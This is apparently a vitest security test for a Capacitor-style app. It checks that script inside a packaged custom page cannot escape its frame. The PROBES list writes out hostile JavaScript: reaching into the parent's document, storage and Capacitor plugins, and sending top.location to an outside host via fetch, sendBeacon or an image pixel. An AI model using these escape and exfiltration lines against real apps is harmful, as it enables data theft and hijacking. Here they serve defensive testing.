import { describe, expect, it } from 'vitest';
import { openApp, useAppSession, waitForPaint } from './support';
import { currentPageFrame, REFUSALS, serveHostilePage } from './support/hostile_page';

const session = useAppSession();

const SPECS = '/custompage_1727066852_a573928a3f';
const SPECS_PAGE = `downloaded_assets${SPECS}/index.html`;
/** Escape attempts of a packaged page's script, as the page runs them (`OUTSIDE` is another host). */
const PROBES: readonly (readonly [string, string])[] = [
  ['parent.document', `parent.document.body.innerHTML = '<h1>owned</h1>';`],
  ['parent.eval', `parent.eval('document.body.dataset.owned = "owned"');`],
  ['the app’s preferences through parent', `parent.localStorage.setItem('CapacitorStorage.owned', 'owned');`],
  [
    'storage and cookies of its own origin',
    `try { localStorage.setItem('CapacitorStorage.owned', 'owned'); } finally { document.cookie = 'owned=owned; path=/'; }`,
  ],
  ['top.location read and sent out', `fetch(OUTSIDE + '?' + top.location.href);`],
  [
    'requests to an outside host',
    `fetch(OUTSIDE + 'fetch', { mode: 'no-cors' }).catch(() => undefined);
     navigator.sendBeacon(OUTSIDE + 'beacon', 'owned');
     new Image().src = OUTSIDE + 'pixel.png';`,
  ],
  ['parent.navigator.serviceWorker', `parent.navigator.serviceWorker.register('/owned.js');`],
  ['parent.Capacitor', `parent.Capacitor.Plugins.Preferences.set({ key: 'owned', value: 'owned' });`],
  ['top.location =', `top.location = OUTSIDE;`],
  ['parent.location.href =', `parent.location.href = OUTSIDE;`],
  [
    'a detached link with target _top clicked from script',
    `const link = document.createElement('a'); link.href = OUTSIDE; link.target = '_top'; link.click();`,
  ],
  [
    'form.submit() with target _top',
    `const form = document.createElement('form'); form.action = OUTSIDE; form.target = '_top';
     document.body.append(form); form.submit();`,
  ],
  ['parent.open', `parent.open(OUTSIDE);`],
  [
    'window.open of the app, to keep its opener',
    `window.open(location.origin + '/#/about').opener.eval('1');`,
  ],
  [
    'location.href = "javascript:…"',
    `location.href = 'javascript:void(parent.document.body.dataset.owned = "owned")';`,
  ],
  ['top.location.hash', `top.location.hash = '#/about';`],
  ['top.history.back()', `top.history.back();`],
];

/** What a page must never change: the app's address, history, document, storage, cookies and workers. */
function appState() {
  return session.page.evaluate(async () => ({
    url: location.href,
    historyLength: history.length,
    title: document.title,
    body: document.body.innerHTML,
    dataset: { ...document.body.dataset },
    localStorage: Object.entries(localStorage).sort(),
    sessionStorage: Object.entries(sessionStorage).sort(),
    cookie: document.cookie,
    workers: (await navigator.serviceWorker.getRegistrations()).length,
  }));
}

describe('a packaged page’s script cannot reach or move the app', () => {
  it.each(PROBES)(
    '%s: while parsing and after load, the app is unchanged and nothing left',
    async (_name, probe) => {
      session.expectError(REFUSALS);
      await serveHostilePage(session, SPECS_PAGE, probe);
      await openApp(session, { route: SPECS });
      const frame = await currentPageFrame(session);
      await frame.getByRole('heading', { name: 'Hostile page' }).waitFor();
      await waitForPaint(session.page);
      // The app's own start-up writes come first: the rate prompt counts this launch once the app is idle.
      await expect
        .poll(() =>
          session.page.evaluate(() =>
            ['minimumDate', 'launches', 'doNotOpenAgain'].every(
              (key) => localStorage.getItem(`CapacitorStorage.rateApp_${key}`) !== null,
            ),
          ),
        )
        .toBe(true);
      const before = await appState();
      expect(before.url.endsWith(`#${SPECS}`)).toBe(true);
      expect(before.body).not.toContain('owned');
      expect(JSON.stringify(before.localStorage) + before.cookie).not.toContain('owned');

      await frame.evaluate(() => (window as unknown as { attempt(): void }).attempt());
      // The attempt's closing in-page link reached the app, so everything the probe started came before it.
      await expect.poll(() => frame.url()).toMatch(/#attempt-1$/);
      await waitForPaint(session.page);
      expect(await appState()).toEqual(before);
      expect(await session.page.locator('[data-navigator] > *').count()).toBe(2);
      expect(await frame.getByRole('heading', { name: 'Hostile page' }).count()).toBe(1);
      expect(session.blockedRequests).toEqual([]);
    },
  );
});
